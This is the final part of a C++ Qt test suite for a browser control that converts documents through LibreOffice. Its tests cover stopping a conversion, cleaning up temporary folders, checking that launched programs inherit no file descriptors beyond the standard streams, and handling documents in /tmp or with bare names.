    browser->Converter()->setProgram(script.fileName());

    browser->Navigate(fixture("sample.rtf"));
    ASSERT_TRUE(browser->Converter()->isRunning());
    const QString folder = browser->TempFolder();
    ASSERT_TRUE(QFileInfo(folder).isDir());
    bw::io::RemoveDeadRunFolders(QFileInfo(folder).path());
    EXPECT_TRUE(QFileInfo(folder).isDir());

    bw::io::RemoveAllRunFolders();
    EXPECT_FALSE(browser->Converter()->isRunning());
    EXPECT_FALSE(QFileInfo::exists(folder));
}

// Esc during a conversion ends it, and the tab says that the document was stopped.
TEST_F(WebBrowserControl, StopEndsAConversion)
{
    QSignalSpy state(browser.get(), &TWebBrowser::CommandStateChange);
    browser->Navigate(fixture("sample.doc"));
    ASSERT_TRUE(browser->Busy());
    browser->Stop();
    EXPECT_FALSE(browser->Busy());
    ASSERT_FALSE(state.isEmpty());
    EXPECT_EQ(state.last(), (QList<QVariant>{int(TWebBrowser::CSC_UPDATECOMMANDS), false}));
    EXPECT_FALSE(browser->Converter()->isRunning());

    browser->activateWindow();
    browser->WebView()->setFocus();
    browser->Navigate(fixture("sample.rtf"));
    QTimer::singleShot(300, browser.get(), [this] {
        QWidget* focused = QApplication::focusWidget();
        QTest::keyClick(focused ? focused : browser->WebView()->focusProxy(), Qt::Key_Escape);
    });
    EXPECT_FALSE(browser->WaitWhileBusy());
    EXPECT_FALSE(browser->Converter()->isRunning());
    QString text;
    EXPECT_TRUE(QTest::qWaitFor(
        [&] {
            text = pageText(*browser);
            return text.contains(QStringLiteral("остановлено")) && text.contains(fixture("sample.rtf"));
        },
        kBoundMs))
        << text.toStdString();
    EXPECT_EQ(browser->LocationURL(), QUrl::fromLocalFile(fixture("sample.rtf")).toString());
}

// Programs the control starts (LibreOffice in its sandbox, the desktop's opener for a mail
// link the operator clicks) hold nothing of the program: the engine's sockets and shared
// memory stay here. Stand-ins first on PATH list what they hold.
TEST_F(WebBrowserControl, ProgramsItStartsHoldOnlyTheStandardStreams)
{
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const QString report = dir.filePath(QStringLiteral("opener.txt"));
    ASSERT_TRUE(bw::test::WriteScript(
        dir.filePath(QStringLiteral("bin/soffice")),
        bw::test::StandInOfficeHead() +
            QStringLiteral("{ echo '<html><body><pre>'; ls -l /proc/self/fd/; echo '</pre></body></html>'; } > "
                           "\"$out/$name.$ext\"\n")));
    ASSERT_TRUE(bw::test::WriteScript(dir.filePath(QStringLiteral("bin/xdg-open")), bw::test::StandInOpener(report)));
    const QByteArray path = qgetenv("PATH");
    qputenv("PATH", QFile::encodeName(dir.filePath(QStringLiteral("bin"))) + ':' + path);
    const auto restore = qScopeGuard([&] { qputenv("PATH", path); });
    browser->Converter()->setProgram(bw::DocConverter::findOffice());
    ASSERT_EQ(browser->Converter()->program(), dir.filePath(QStringLiteral("bin/soffice")));

    open(fixture("sample.rtf"));
    const QString listing = pageText(*browser);
    const bw::test::DescriptorListing converter = bw::test::ReadDescriptorListing(listing);
    EXPECT_TRUE(converter.listed) << listing.toStdString();
    EXPECT_TRUE(converter.foreign.isEmpty()) << listing.toStdString();

    open(writeFile(dir.filePath(QStringLiteral("mail.html")),
                   "<html><body><p><a id=\"mail\" href=\"mailto:editor@example.org\">write to the editor</a></p>"
                   "</body></html>"));
    QTest::mouseClick(browser->WebView()->focusProxy(), Qt::LeftButton, {}, centreOf(*browser, "mail"));
    ASSERT_TRUE(QTest::qWaitFor([&] { return QFileInfo::exists(report); }, kBoundMs)) << "the opener never ran";
    const QString opened = QString::fromLocal8Bit(fileBytes(report));
    EXPECT_TRUE(opened.startsWith(QStringLiteral("mailto:editor@example.org"))) << opened.toStdString();
    const bw::test::DescriptorListing opener = bw::test::ReadDescriptorListing(opened);
    EXPECT_TRUE(opener.listed) << opened.toStdString();
    EXPECT_TRUE(opener.foreign.isEmpty()) << opened.toStdString();

    // No opener on this desktop: the click is answered with the reason, not lost.
    qputenv("PATH", QFile::encodeName(dir.filePath(QStringLiteral("none"))));
    bw::test::ModalScript script;
    script.message(QStringLiteral("Не удалось открыть адрес mailto:editor@example.org"));
    QTest::mouseClick(browser->WebView()->focusProxy(), Qt::LeftButton, {}, centreOf(*browser, "mail"));
    EXPECT_TRUE(QTest::qWaitFor([&] { return script.Done(); }, kBoundMs));
}

// Documents that lie where downloads and attachments are saved, and odd names: a document
// directly in /tmp converts as it does anywhere, and so does one named only ".doc".
TEST_F(WebBrowserControl, DocumentsInTmpAndNamedOnlyByTheirExtensionAreShown)
{
    QTemporaryDir unique(QStringLiteral("/tmp/bw-document-XXXXXX"));
    ASSERT_TRUE(unique.isValid());
    const QString inTmp = unique.path() + QStringLiteral(".rtf");
    const auto removeAfter = qScopeGuard([&] { QFile::remove(inTmp); });
    ASSERT_TRUE(QFile::copy(fixture("sample.rtf"), inTmp));
    open(inTmp);
    QString text = pageText(*browser);
    EXPECT_TRUE(text.contains(QStringLiteral("Заглавие статьи"))) << text.toStdString();

    const QString bare = unique.filePath(QStringLiteral(".doc"));
    ASSERT_TRUE(QFile::copy(fixture("sample.doc"), bare));
    open(bare);
    text = pageText(*browser);
    EXPECT_TRUE(text.contains(QStringLiteral("Издательство Наука"))) << text.toStdString();
}

}  // namespace
